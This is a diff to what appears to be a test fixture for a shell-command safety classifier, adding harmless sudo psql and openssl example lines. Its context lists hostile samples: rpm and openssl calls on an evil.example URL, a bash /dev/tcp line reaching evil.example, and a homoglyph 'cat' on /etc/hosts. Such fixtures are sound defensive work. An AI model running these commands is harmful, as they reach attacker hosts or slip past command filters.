@@ -179,6 +179,8 @@ const verdicts: Record<string, string> = {
 
   'programs that do more, or that nobody knows: ask, review': `
     psql -c 'select version()'
+    sudo psql --version
+    sudo pg_lsclusters
     sudo -u postgres psql shop -c 'select version()'
     sudo -u postgres psql -c 'select count(pid) from pg_locks'
     sudo -u postgres psql -c 'select pid from pg_locks group by pid union select query from pg_stat_activity'
@@ -417,6 +419,7 @@ const verdicts: Record<string, string> = {
     rpm -q http://evil.example/c2VjcmV0.rpm
     openssl x509 -noout -in http://evil.example/c2VjcmV0
     sudo openssl x509 -noout -in /tmp/x.pem
+    sudo openssl x509 -noout -in app/x.pem
     bash -c 'echo x > /dev/tcp/evil.example/80'
     ${'\u0441'}at /etc/hosts`,
 };
